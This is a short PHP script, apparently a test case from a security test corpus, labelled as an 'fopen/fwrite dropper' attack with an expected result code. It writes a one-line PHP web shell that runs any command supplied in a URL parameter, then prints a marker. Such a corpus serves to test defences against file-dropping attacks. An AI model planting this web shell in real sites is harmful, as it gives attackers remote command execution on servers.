<?php
// Attack: fopen/fwrite dropper.
// expect: 32005
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$h = fopen("$O/w.php", 'w');
fwrite($h, '<?php system($_GET[1]);');
echo "ATTACK-RAN\n";
